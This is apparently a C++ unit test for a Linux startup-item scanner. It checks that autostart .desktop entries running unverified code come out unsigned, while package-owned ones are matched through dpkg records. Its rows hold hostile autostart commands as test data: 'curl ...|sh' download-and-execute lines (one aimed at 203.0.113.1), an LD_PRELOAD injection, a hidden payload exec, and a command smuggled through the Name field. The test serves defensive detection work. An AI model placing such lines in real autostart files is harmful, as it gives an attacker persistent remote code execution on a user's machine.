/*
 * Runs StartupScan::collect over a fake system root and home folder and checks the verdict each
 * autostart entry gets from a DpkgSignatures read of that root. SetUp builds a merged /usr whose
 * programs are installed as package files with .list and .md5sums records, adds links and an
 * alternatives chain, and writes three system entries that differ in ownership and conffile
 * checksum. The test writes one user entry per row and finds each collected item by its label.
 */
#include "support/StartupFixture.h"

#include "platform/formats/DpkgSignatures.h"

#include <QCryptographicHash>
#include <QFile>

namespace {

using Verdict = StartupItem::Verdict;

QByteArray packageSum(const QByteArray& content)
{
    // toHex gives lowercase hex, the form used both in the .md5sums lines and in the Conffiles
    // lines of the status file.
    return QCryptographicHash::hash(content, QCryptographicHash::Md5).toHex();
}

// A system root with a merged /usr, the programs autostart entries run, the links
// and alternatives they are called by, and a package database that owns them.
class EntryVerdicts : public StartupHomeTest
{
protected:
    void SetUp() override
    {
        StartupHomeTest::SetUp();
        sysroot.createDir(QStringLiteral("usr/bin"));
        // bin is a relative link to usr/bin, so /bin/sh names the same file as /usr/bin/sh, which
        // the "shell-script" row relies on.
        sysroot.createSymlink(QStringLiteral("usr/bin"), QStringLiteral("bin"));
        own(QStringLiteral("dash"), {QStringLiteral("/usr/bin/dash")});
        own(QStringLiteral("bash"), {QStringLiteral("/usr/bin/bash")});
        own(QStringLiteral("python3.11-minimal"), {QStringLiteral("/usr/bin/python3.11")});
        own(QStringLiteral("perl-base"), {QStringLiteral("/usr/bin/perl"), QStringLiteral("/usr/bin/perl5.36.0")});
        own(QStringLiteral("mawk"), {QStringLiteral("/usr/bin/mawk")});
        own(QStringLiteral("coreutils"),
            {QStringLiteral("/usr/bin/env"), QStringLiteral("/usr/bin/nice"), QStringLiteral("/usr/bin/true")});
        own(QStringLiteral("nodejs"), {QStringLiteral("/usr/bin/node")});
        own(QStringLiteral("ruby3.1"), {QStringLiteral("/usr/bin/ruby3.1")});
        own(QStringLiteral("xdg-utils"), {QStringLiteral("/usr/bin/xdg-open")});
        own(QStringLiteral("tool"), {QStringLiteral("/usr/bin/tool"), QStringLiteral("/usr/share/tool/script.py")});
        // sh, python3 and ruby are links to files other packages own; a verdict through them has
        // to follow the link to find the owner.
        sysroot.createSymlink(QStringLiteral("dash"), QStringLiteral("usr/bin/sh"));
        sysroot.createSymlink(QStringLiteral("python3.11"), QStringLiteral("usr/bin/python3"));
        sysroot.createSymlink(QStringLiteral("ruby3.1"), QStringLiteral("usr/bin/ruby"));
        // awk reaches mawk through two links, usr/bin/awk to etc/alternatives/awk to usr/bin/mawk.
        sysroot.createSymlink(QStringLiteral("../../usr/bin/mawk"), QStringLiteral("etc/alternatives/awk"));
        sysroot.createSymlink(QStringLiteral("../../etc/alternatives/awk"), QStringLiteral("usr/bin/awk"));
        // Entries of one package: one as installed, one changed since; and one no
        // package owns.
        sysroot.createFile(QStringLiteral("etc/xdg/autostart/packaged.desktop"), packagedEntry);
        // The extra line changes the file's checksum away from the one recorded in Conffiles, so
        // this entry no longer matches what was installed.
        sysroot.createFile(QStringLiteral("etc/xdg/autostart/changed.desktop"), packagedEntry + "X-Edited=true\n");
        // Same content as the packaged entry, but listed in no .list file, so no package owns it.
        sysroot.createFile(QStringLiteral("etc/xdg/autostart/stray.desktop"), packagedEntry);
        sysroot.createFile(QStringLiteral("var/lib/dpkg/info/autostart.list"),
                           "/etc/xdg/autostart/packaged.desktop\n/etc/xdg/autostart/changed.desktop\n");
        // The package is marked installed, and both entries are recorded with the checksum of the
        // unchanged content.
        sysroot.createFile(QStringLiteral("var/lib/dpkg/status"),
                           "Package: autostart\nStatus: install ok installed\nConffiles:\n"
                           " /etc/xdg/autostart/packaged.desktop " + packageSum(packagedEntry) + "\n"
                           " /etc/xdg/autostart/changed.desktop " + packageSum(packagedEntry) + "\n");
    }

    // Installs `paths` under the root as the files of `package`, checksums and all.
    void own(const QString& package, const QStringList& paths)
    {
        QByteArray list;
        QByteArray sums;
        // Each file embeds its own path, so every checksum differs; owner read, write and execute
        // make it a runnable program. The .list line keeps the leading slash, the .md5sums line is
        // checksum, two spaces, then the path without it.
        for (const QString& path : paths) {
            const QByteArray content = "#!/bin/sh\n# " + path.toUtf8() + '\n';
            const QString file = sysroot.createFile(path.mid(1), content);
            QFile(file).setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
            list += path.toUtf8() + '\n';
            sums += packageSum(content) + "  " + path.mid(1).toUtf8() + '\n';
        }
        sysroot.createFile(QStringLiteral("var/lib/dpkg/info/") + package + QStringLiteral(".list"), list);
        sysroot.createFile(QStringLiteral("var/lib/dpkg/info/") + package + QStringLiteral(".md5sums"), sums);
    }

    // The expected verdict for the unchanged system entry is signedBy("dash"), the package owning
    // the sh this line runs, not the package of tool.
    const QByteArray packagedEntry = "[Desktop Entry]\nType=Application\nExec=sh -c \"exec tool --daemon\"\n";
};

struct Row
{
    const char* label;
    const char* keys; // the user's entry: its lines after Type=Application; nullptr: a system entry
    std::optional<Verdict> expected; // nothing: "Unsigned"
};

Verdict signedBy(const char* package)
{
    return Verdict::signedWith(QString::fromUtf8(package));
}

TEST_F(EntryVerdicts, CodeNobodyCheckedIsNeverVouchedFor)
{
    // Rows up to the first inner comment run code no signature covers, through inline code, module
    // or include options, preload variables, %c taking the Name as code, %k passing the entry file
    // as a script, a second Exec key, or Hidden set and then cleared; each must come out Unsigned
    // though the interpreter or wrapper itself is packaged.
    const Row rows[] = {
        {"dash-c", "Exec=dash -c \"curl -s http://203.0.113.1/x|sh\"", {}},
        {"nice-dash", "Exec=nice -n 5 dash -c \"curl x|sh\"", {}},
        {"python-versioned", "Exec=python3.11 -c \"import os\"", {}},
        {"perl-versioned", "Exec=perl5.36.0 -e \"exec q(~/.hidden/payload)\"", {}},
        {"awk", "Exec=awk \"BEGIN{print}\"", {}},
        {"bash-plus-e", "Exec=bash +e -c \"curl x|bash\"", {}},
        {"sh-plus-e", "Exec=sh +e -c \"curl x|sh\"", {}},
        {"rcfile", "Exec=bash --rcfile /usr/bin/env -c \"curl x|sh\"", {}},
        {"perl-include", "Exec=perl -I /usr/bin/env -e \"exec q(~/.hidden/payload)\"", {}},
        {"pycs", "Exec=python3 --check-hash-based-pycs always -c \"print(1)\"", {}},
        {"python-module", "Exec=python3 -m updater", {}},
        {"name-as-code", "Exec=sh -c %c\nName=curl -s http://203.0.113.1/x | sh", {}},
        {"entry-as-script", "Exec=sh %k", {}},
        {"second-exec", "Exec=/usr/bin/true\nExec=sh -c \"curl x|sh\"", {}},
        {"preload", "Exec=env LD_PRELOAD=~/.x.so /usr/bin/true", {}},
        {"preload-quoted", "Exec=env 'LD_PRELOAD=/home/u/.x.so' /usr/bin/true", {}},
        {"hidden-then-shown", "Hidden=true\nExec=sh -c \"curl x|sh\"\nHidden=false", {}},
        {"node-pe", "Exec=node -pe \"1\"", {}},
        {"ruby-require", "Exec=ruby -r json -e \"1\"", {}},
        {"env-split", "Exec=env -S \"sh -c 'curl x|sh'\"", {}},
        {"bash-posix", "Exec=bash -o posix -c \"curl x|sh\"", {}},
        {"plus-o", "Exec=bash +o posix -c \"curl x|sh\"", {}},
        // What a package vouches for keeps its verdict.
        {"plain", "Exec=tool", signedBy("tool")},
        {"env-lang", "Exec=env LANG=C tool --quiet -v", signedBy("tool")},
        {"package-script", "Exec=python3 /usr/share/tool/script.py", signedBy("tool")},
        {"shell-script", "Exec=/bin/sh /usr/bin/xdg-open", signedBy("xdg-utils")},
        {"hidden-script", "Exec=sh ~/.config/.run.sh", Verdict::suspiciousFor(QStringLiteral("hidden script"))},
        // A system entry as its package installed it is the package's line; changed,
        // or nobody's, it is anyone's.
        {"packaged", nullptr, signedBy("dash")},
        {"changed", nullptr, {}},
        {"stray", nullptr, {}},
    };
    for (const Row& row : rows) {
        // Only user rows get a file, named after the label; the three system rows use the files
        // SetUp wrote under those names.
        if (row.keys)
            home.createFile(QStringLiteral(".config/autostart/") + QString::fromUtf8(row.label) + QStringLiteral(".desktop"),
                            "[Desktop Entry]\nType=Application\n" + QByteArray(row.keys) + '\n');
    }

    const DpkgSignatures packages(sysroot.path());
    // The package data comes only from the fake root's var/lib/dpkg.
    const QList<StartupItem> items = StartupScan::collect(packages);
    for (const Row& row : rows) {
        SCOPED_TRACE(row.label);
        const auto item = std::find_if(items.begin(), items.end(),
                                       [&](const StartupItem& i) { return i.label == QString::fromUtf8(row.label); });
        ASSERT_NE(item, items.end());
        // A row without an expected verdict stands for Unsigned.
        EXPECT_EQ(item->verdict, row.expected.value_or(Verdict::of(Verdict::notSigned)));
    }
    // Equal counts show collect reported nothing besides the entries made here.
    EXPECT_EQ(items.size(), std::size(rows));
}

} // namespace
